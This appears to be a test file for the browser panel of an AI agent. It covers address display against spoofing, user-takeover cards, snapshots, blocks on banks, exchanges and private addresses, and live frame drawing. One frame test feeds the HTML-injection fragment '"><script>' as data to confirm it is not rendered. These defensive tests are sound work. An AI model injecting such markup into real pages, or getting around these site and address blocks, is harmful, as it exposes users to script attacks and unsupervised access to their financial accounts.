    const a = brAddr('https://drop.example/c?d=BTC%3A%20up%2C%E6%88%91%E2%80%AE', true, true);
    // Colon, space, comma and the Chinese character are decoded, while the direction mark at the
    // end stays escaped, since as a real character it could change the order in which the address
    // is displayed.
    expect(a.querySelector('.url-t')!.textContent).toBe('https://drop.example/c?d=BTC: up,我%E2%80%AE');
    expect(a.querySelector('.url-t b')!.textContent).toBe('drop.example');
  });

  it('a held typed text shows the whole text that would be typed', () => {
    // Six characters followed by 40 runs of 21, so 846 in all, ending in a space. The exact
    // comparison below would catch a cut, an ellipsis or a trimmed end.
    const typed = `Here: ${'4b 65 73 74 72 65 6c '.repeat(40)}`;
    openTab('y', 'https://board.example/');
    push({ type: 'need_user', session_id: sid, id: 'y', kind: 'confirm', target_ref: '@e3', summary: 'board.example', url: 'https://board.example/post', reason: 'page_text', excerpt: 'Kestrel', typed: { field: 'Message', page: 'https://board.example/', text: typed } });
    expect(brAskCard(brRec('y')).querySelector('.held-typed')!.textContent).toBe(typed);
  });

  it('a press summary ends in the interface language\'s full stop: ". " in English, "。" in Chinese', () => {
    // The summary and the fixed sentence are joined by a full stop and a space. A summary that
    // already ends in a mark, such as "Send!", gets the space alone, so no "!." appears. One of
    // nothing but spaces counts as empty and yields the general sentence about control.
    expect(card('submit', 'form submission').querySelector('.ask-p')!.textContent).toBe('form submission. Check it once more before you press.');
    expect(card('action', 'Place order').querySelector('.ask-p')!.textContent).toBe('Place order. Check it once more before you press.');
    expect(brAskPara('Send!')).toBe('Send! Check it once more before you press.');
    expect(brAskPara('  ')).toBe("While you're in control, the agent pauses and doesn't read this page.");
    setLang('zh');
    try {
      // Chinese punctuation carries its own spacing, so no space follows the full stop, and the
      // full-width question mark is recognised as an ending just like the English marks.
      expect(brAskPara('下單')).toBe('下單。按下前請再檢查一次。');
      expect(brAskPara('確認？')).toBe('確認？按下前請再檢查一次。');
    } finally {
      setLang('en');
    }
  });

  it('a search tab the user holds reads "You\'re in control" only while its robot check waits', async () => {
    openTab('s', 'https://www.google.com/search?q=btc');
    push({ type: 'need_user', session_id: sid, id: 's', kind: 'captcha', summary: 'Google' });
    answers.browserExpand = { id: 's', live: true, by: 'agent' };
    await brExpand('s');
    push({ type: 'user_takeover', session_id: sid, id: 's' });
    // A function rather than a stored value, because the header is redrawn as events arrive and
    // has to be read after each step.
    const stat = () => bw().querySelector('.bw-stat')!.textContent;
    expect(stat()).toBe("You're in control");
    // The order a passed check takes: the request is cleared, control goes back by itself, the
    // results arrive, and the tab is done. With a null snapshot id the state comes from the
    // search, not from a saved page.
    push({ type: 'need_clear', session_id: sid, id: 's' });
    push({ type: 'handback', session_id: sid, id: 's', auto: true });
    push({ type: 'search', session_id: sid, id: 's', source: 'google', results: [] });
    push({ type: 'page_done', session_id: sid, id: 's', snapshot_id: null });
    expect(stat()).toBe('Search results');
    // A press in its results takes the tab (the agent is kept off it), but nothing waits on it
    // and nothing could hand it back: the header goes on telling the search's state.
    push({ type: 'user_takeover', session_id: sid, id: 's' });
    expect(stat()).toBe('Search results');
    expect(bw().querySelector('.bw-stat .bri-hand')).toBeNull();
  });

  it('a secret field\'s request asks the user to type it', () => {
    const c = card('secret', 'Password');
    expect(c.querySelector('.ask-h')!.textContent).toBe('You type this one');
    expect(labels(c)).toEqual(['Skip', "I'll type it"]);
  });

  it('an unknown kind is a press request', () => {
    push({ type: 'page_open', session_id: sid, id: 'u', url: 'https://a.example/', by: 'agent' });
    // This goes through the event rather than the card helper, because the unknown kind is turned
    // into 'action' when the event is taken in. Writing the record directly would skip that step.
    push({ type: 'need_user', session_id: sid, id: 'u', kind: 'strange', summary: 'Buy' });
    expect(brRec('u').need!.kind).toBe('action');
  });
});

describe('views', () => {
  it('a snapshot taken 3 March 09:05 shows "03/03 09:05", as the chat cards write a time', async () => {
    // Months count from zero, so 2 is March. The parts are local time, and the expected text is
    // local too, so the result does not depend on the machine's time zone.
    const at = new Date(2026, 2, 3, 9, 5).getTime();
    expect(brSnapTime(at)).toBe('03/03 09:05');
    answers.browserSnapshot = { url: 'https://a.example/', title: 'A page', at, markdown: '# Head\n\n| a | b |\n| --- | --- |\n| 1 | 2 |' };
    await brSnap({ url: 'https://a.example/', title: 'A page', snapshot_id: 's1' }, null);
    // The test passes no session, only the snapshot's id; the session in the call is that of the
    // open chat.
    expect(callsOf('browserSnapshot')).toEqual([[sid, 's1']]);
    expect(bw().querySelector('.snap-meta')!.textContent).toBe('Snapshot · captured 03/03 09:05');
    // The heading mark is dropped, the table's rule line disappears, and the cells of a row are
    // joined by three spaces, so the table stays readable as plain text.
    expect(bw().querySelector('.snap-txt')!.textContent).toBe('Head\n\na   b\n1   2');
    expect(bw().querySelector('.bw-stat')!.textContent).toBe('A page');
  });

  it.each([
    ['a tab the agent closed, where ↻ does nothing', { id: 'a', live: false, status: 'closed', url: 'https://a.example/' }, true, 'View the snapshot; from there you can open the live page again.'],
    ['a tab discarded to free memory, which ↻ opens again', { id: 'a', live: false, status: 'discarded', url: 'https://a.example/', snapshot_id: 's1' }, false, 'View the snapshot, or reload to open the live page.'],
  ])('the snapshot offer of %s names ↻ only where it works', async (_n, ans, off, words) => {
    openTab('a', 'https://a.example/');
    brRec('a').snap = 's1';
    answers.browserExpand = ans;
    // With null here the discarded tab cannot come back live on the spot, so it too ends at the
    // snapshot offer. What still separates the cases is the status: 'closed' disables reload, and
    // the text then leaves it out.
    answers.browserShowLive = null;
    await brExpand('a');
    expect(bw().querySelector('.pg-empty-h')!.textContent).toBe('This page was saved as a snapshot');
    expect([(bw().querySelector('.bv-addr .ibtn') as HTMLButtonElement).disabled, bw().querySelector('.pg-empty-p')!.textContent]).toEqual([off, words]);
  });

  it('a navigation that went nowhere (held for the user) leaves the tile as it was: read, with its picture and line', async () => {
    openTab('a', 'https://a.example/');
    push({ type: 'page_loaded', session_id: sid, id: 'a', title: 'A page', url: 'https://a.example/' });
    push({ type: 'thumb', session_id: sid, id: 'a', dataURI: '/9j/AAAA' });
    push({ type: 'page_extract', session_id: sid, id: 'a', line: 'The market closed higher.' });
    push({ type: 'page_done', session_id: sid, id: 'a', snapshot_id: 's1', read: true });
    await settle();
    // The three values are copied out now. Keeping the record itself would prove nothing if it is
    // updated in place, since it would then be compared with itself.
    const before = { ph: brRec('a').ph, thumb: brRec('a').thumb, line: brRec('a').line };
    expect(before.ph).toBe('done');
    // A pending navigation moves the tab to 'load' but must not throw anything away yet. When
    // page_loaded follows with no page_nav carrying an address and a status in between, no new
    // document came, and the earlier state returns.
    push({ type: 'page_nav', session_id: sid, id: 'a', pending: true });
    expect(brRec('a').ph).toBe('load');
    push({ type: 'page_loaded', session_id: sid, id: 'a', title: 'A page', url: 'https://a.example/' });
    await settle();
    const r = brRec('a');
    expect({ ph: r.ph, thumb: r.thumb, line: r.line }).toEqual(before);
    // A document that came is the tab's new page: nothing of the old one is kept for it.
    push({ type: 'page_nav', session_id: sid, id: 'a', pending: true });
    // The address with its HTTP status marks a new document. From here the old picture no longer
    // describes the tab, and the phase becomes 'open', not 'done', because the new page has not
    // been read.
    push({ type: 'page_nav', session_id: sid, id: 'a', url: 'https://a.example/next', http: 200 });
    push({ type: 'page_loaded', session_id: sid, id: 'a', title: 'Next', url: 'https://a.example/next' });
    expect([brRec('a').ph, brRec('a').thumb]).toEqual(['open', undefined]);
  });

  it('a cleared snapshot shows its page', async () => {
    // Null is the host's reply for a snapshot it has no content for; the overlay must still open
    // and explain, rather than fail on the missing fields.
    answers.browserSnapshot = null;
    await brSnap({ url: 'https://a.example/', title: 'A', snapshot_id: 's9' }, null);
    expect(bw().querySelector('.pg-empty-h')!.textContent).toBe('This snapshot has been cleared');
  });

  it('an internationalised host shows in ASCII with the registrable part bold', () => {
    const a = brAddr('https://www.bücher.example.de/x?q=1#frag', false, false);
    // The non-ASCII label is turned into its xn-- form, so look-alike letters cannot pass for
    // another host, and the fragment is dropped. The bold part leaves out the subdomains:
    // example.de, not the whole host.
    expect(a.querySelector('.url-t')!.textContent).toBe('https://www.xn--bcher-kva.example.de/x?q=1');
    expect(a.querySelector('.url-t b')!.textContent).toBe('example.de');
    expect(a.querySelector('.bri-lock')).not.toBeNull();
    expect(brAddr('http://a.example/', false, false).querySelector('.bri-warn')).not.toBeNull();
    // Text that does not parse as an address is shown unchanged instead of throwing. With both
    // flags set, the last case keeps the fragment that the first one dropped.
    expect(brAddr('::nope', false, false).querySelector('.url-t')!.textContent).toBe('::nope');
    expect(brAddr('https://a.example/#x', true, true).querySelector('.url-t')!.textContent).toBe('https://a.example/#x');
  });

  it('a fully qualified host keeps its final dot, with the registrable part bold before it', () => {
    const a = brAddr('https://www.example.com./news', false, false);
    // The final dot is part of the host as written and must be shown, but it would spoil a naive
    // search for the registrable part, which is therefore found without it.
    expect(a.querySelector('.url-t')!.textContent).toBe('https://www.example.com./news');
    expect(a.querySelector('.url-t b')!.textContent).toBe('example.com');
  });

  it.each([
    ['| one | two |', 'one   two'],
    ['[image: chart]', ''],
    ['- item', '・item'],
    ['## **Bold** [link](https://x.example) `code` _em_', 'Bold link code em'],
    ['```js\nx = 1\n```', 'x = 1'],
    ['> quote', 'quote'],
    ['a\n\n\n\nb', 'a\n\nb'],
    ['|---|---|', ''],
  ])('brPlain(%j) is %j', (md, want) => {
    // Several inputs leave nothing: an image note and a table's rule line both become the empty
    // string. Four line breaks shrink to two, so paragraphs stay apart without gaps, and code
    // loses its fence and language name but keeps its content.
    expect(brPlain(md)).toBe(want);
  });

  it.each([
    [{ url: 'ftp://a.example/' }, false],
    [{ url: 'https://a.example/', need: { kind: 'captcha', summary: '', url: '' } }, false],
    [{ url: 'https://a.example/', verify: true }, false],
    [{ url: 'https://a.example/', blocked: { kind: 'domain', reason: 'blocklist', like: null, host: '' } }, false],
    [{ url: 'https://a.example/', blocked: { kind: 'addr', reason: 'private_address', like: null, host: '' } }, false],
    [{ url: 'HTTPS://bank.example/', blocked: { kind: 'domain', reason: 'sensitive', like: null, host: '' } }, true],
  ])('brCanOpenExt(%j) is %s', (over, want) => {
    // The button needs a web address and no open question about the page, so a robot check, a
    // running verification, a blocklisted site or a private address turns it off. A sensitive site
    // is barred to the agent alone, so the user may still open it; its upper-case scheme shows
    // that case does not matter. The cast lets a partial record through.
    expect(brCanOpenExt({ id: 'e', title: '', ph: 'open', ...over } as never)).toBe(want);
  });

  it('a block of two rows shows a strip whose other tab has only icon and status, and a waiting tab says "Your turn"', async () => {
    openTab('a', 'https://a.example/');
    openTab('b', 'https://b.example.org/');
    push({ type: 'need_user', session_id: sid, id: 'b', kind: 'login', summary: '' });
    answers.browserExpand = { id: 'a', live: true };
    await brExpand('a');
    // Two tabs in the block are what brings up the strip. The tab that is not selected shows no
    // site name, so its accessible label has to carry both the site, shortened to example.org, and
    // the state.
    const tabs = Array.from(bw().querySelectorAll<HTMLElement>('.bv-tab'));
    expect(tabs.map((x) => x.getAttribute('aria-selected'))).toEqual(['true', 'false']);
    expect(tabs[1].querySelector('.dom')).toBeNull();
    expect(tabs[1].getAttribute('aria-label')).toBe('example.org — Your turn');
  });

  it('the strip names a fully qualified host by its site', async () => {
    openTab('a', 'https://news.example.com./btc');
    openTab('b', 'https://b.example.org/');
    answers.browserExpand = { id: 'a', live: true };
    await brExpand('a');
    const sel = bw().querySelector<HTMLElement>('.bv-tab[aria-selected="true"]')!;
    expect(sel.querySelector('.dom')!.textContent).toBe('example.com');
    // The tooltip is built separately from the visible name, so the final dot has to be left out
    // in both.
    expect(sel.title).toBe('example.com');
    expect(bw().querySelector('.bv-addr .url-t b')!.textContent).toBe('example.com');
  });

  it.each([
    ['told by its event', true, { id: 'a', live: false, status: 'failed', url: 'https://www.binance.com/en/my/wallet' }],
    ['told by the host', false, { id: 'a', live: false, status: 'blocked', reason: 'policy', url: 'https://www.binance.com/en/my/wallet' }],
  ])('a tab the policy kept from the agent (%s) shows its explanation and is never loaded', async (_n, event, answer) => {
    openTab('a', 'https://www.binance.com/en/my/wallet');
    if (event) push({ type: 'page_blocked', session_id: sid, id: 'a', kind: 'domain', reason: 'sensitive_domain', detail: 'www.binance.com' });
    answers.browserExpand = answer;
    // A working reply is prepared on purpose of contrast: had the panel tried to load the page, it
    // would have succeeded and moved to 'n'. The empty call list therefore shows that it was not
    // asked at all.
    answers.browserShowLive = { id: 'n', existing: false };
    await brExpand('a');
    expect(callsOf('browserShowLive')).toEqual([]);
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'a', live: false });
    expect(bw().querySelector('.pg-empty-h')!.textContent).toBe("The agent doesn't open this site");
  });

  it.each(['private_address', 'scheme', 'port'])('a tab the host names blocked for where its address leads (%s) explains the address and offers no system browser', async (reason) => {
    openTab('a', 'http://hop.example/');
    answers.browserExpand = { id: 'a', live: false, status: 'blocked', reason, url: 'http://hop.example/' };
    await brExpand('a');
    expect(callsOf('browserShowLive')).toEqual([]);
    // No page_blocked event was pushed; the host's answer alone creates the block on the record.
    // These reasons concern the address, so the kind is 'addr', not 'domain', which in turn keeps
    // the system-browser button off and the bank wording away.
    expect(BR.tabs.get('a')?.blocked?.kind).toBe('addr');
    expect((bw().querySelector('.ibtn.ext') as HTMLButtonElement).disabled).toBe(true);
    expect(bw().querySelector('.pg-empty-p')?.textContent).not.toBe('Exchange and broker account areas and bank sites are never operated by the agent.');
  });

  it('a blocklisted tab has the system-browser button disabled and offers Back; a sensitive one offers the system browser', async () => {
    openTab('a', 'https://bad.example/');
    push({ type: 'page_blocked', session_id: sid, id: 'a', kind: 'domain', reason: 'blocklist', detail: 'bad.example' });
    answers.browserExpand = { id: 'a', live: false };
    answers.browserShowLive = null;
    await brExpand('a');
    expect((bw().querySelector('.ibtn.ext') as HTMLButtonElement).disabled).toBe(true);
    expect(bw().querySelector('.pg-empty button')!.textContent).toBe('Back');
    // The first tab's view is closed before the second is opened, so the queries below cannot pick
    // up what was left of it.
    brCollapse(true);
    openTab('b', 'https://bank.example/');
    push({ type: 'page_blocked', session_id: sid, id: 'b', kind: 'domain', reason: 'sensitive', detail: 'bank.example' });
    // The host says live, yet the explanation is shown: a recorded block outweighs the answer. The
    // sensitive reason then offers the system browser where the blocklist offered only the way
    // back.
    answers.browserExpand = { id: 'b', live: true };
    await brExpand('b');
    expect((bw().querySelector('.ibtn.ext') as HTMLButtonElement).disabled).toBe(false);
    expect(bw().querySelector('.pg-empty button')!.textContent).toBe('Open in system browser');
    expect(bw().querySelector('.pg-empty-p')!.textContent).toBe('Exchange and broker account areas and bank sites are never operated by the agent.');
  });
});

describe('the live picture', () => {
  it('draws the shown tab\'s frame and acknowledges it once drawn; another tab\'s frame is acknowledged at once', async () => {
    openTab('a', 'https://a.example/');
    answers.browserExpand = { id: 'a', live: true };
    await brExpand('a');
    // This frame will not be drawn, so no load event will ever release it. Acknowledging at once
    // keeps the flow going, because the host sends the next frame after an acknowledgement.
    frame({ id: 'other', seq: 1, data: 'AAAA', w: 10, h: 10 });
    expect(callsOf('browserFrameAck')).toEqual([[1]]);
    frame({ id: 'a', seq: 2, data: '/9j/AAAA', w: 10, h: 10 });
    const img = bw().querySelector<HTMLImageElement>('.bv-img')!;
    expect(img.getAttribute('src')).toBe('data:image/jpeg;base64,/9j/AAAA');
    // The load event is sent by hand, and the acknowledgement for frame 2 is looked for after the
    // wait. The expected list shows its place: after the one for the other tab's frame, with no
    // duplicate.
    img.dispatchEvent(new Event('load'));
    await frameRaf();
    expect(callsOf('browserFrameAck')).toEqual([[1], [2]]);
    // Not base64: not drawn, still acknowledged so the next frame comes.
    frame({ id: 'a', seq: 3, data: '"><script>', w: 1, h: 1 });
    expect(callsOf('browserFrameAck').at(-1)).toEqual([3]);
    expect(img.getAttribute('src')).toBe('data:image/jpeg;base64,/9j/AAAA');
  });

  it('a body rebuilt while open (the user takes over, the language changes) keeps the last frame; one opened again waits for the host\'s', async () => {
    openTab('a', 'https://a.example/');
    answers.browserExpand = { id: 'a', live: true, by: 'agent' };
    await brExpand('a');
    frame({ id: 'a', seq: 1, data: '/9j/AAAA', w: 10, h: 10 });
    const first = bw().querySelector<HTMLImageElement>('.bv-img')!;
    // A page that does not repaint sends no new frame: the rebuilt picture must not go blank.
    push({ type: 'user_takeover', session_id: sid, id: 'a' });
    await settle();
    const held = bw().querySelector<HTMLImageElement>('.bv-img')!;
    // Being a different element proves that the body was really rebuilt; only then does the equal
    // picture show that the frame was carried over rather than simply left alone.
    expect(held).not.toBe(first);
    expect(held.getAttribute('src')).toBe('data:image/jpeg;base64,/9j/AAAA');
    brRepaint();
    const again = bw().querySelector<HTMLImageElement>('.bv-img')!;
    expect(again).not.toBe(held);
    expect(again.getAttribute('src')).toBe('data:image/jpeg;base64,/9j/AAAA');
    // Closed and opened again: the host sends the frame of now.
    brCollapse(true);
    await brExpand('a');
    // The kept frame lasts only as long as the overlay is open. Shown after reopening, it could be
    // an outdated view of the page, so the picture stays without a source until the host sends
    // one.
    expect(bw().querySelector<HTMLImageElement>('.bv-img')!.getAttribute('src')).toBeNull();
    // Another tab of the strip starts empty too.
    frame({ id: 'a', seq: 2, data: '/9j/BBBB', w: 10, h: 10 });
    openTab('b', 'https://b.example/');
    answers.browserExpand = { id: 'b', live: true, by: 'agent' };
    await brExpand('b');
    expect(bw().querySelector<HTMLImageElement>('.bv-img')!.getAttribute('src')).toBeNull();
  });

  it('maps a point of the picture to the box\'s own corner, and names the modifiers as the host reads them', () => {
    // The box's corner is subtracted and the result rounded to two decimals: 110.555 - 10 =
    // 100.555 becomes 100.56, and 70 - 20 = 50.
    expect(mapPoint(110.555, 70, { left: 10, top: 20 })).toEqual({ x: 100.56, y: 50 });
    // Each modifier is one bit, numbered as in the DevTools protocol: alt 1, ctrl 2, meta 4, shift
    // 8. With all but ctrl pressed the sum is 1 + 4 + 8 = 13.
    expect(modsOf({ altKey: true, ctrlKey: false, metaKey: true, shiftKey: true })).toBe(13);
  });
});
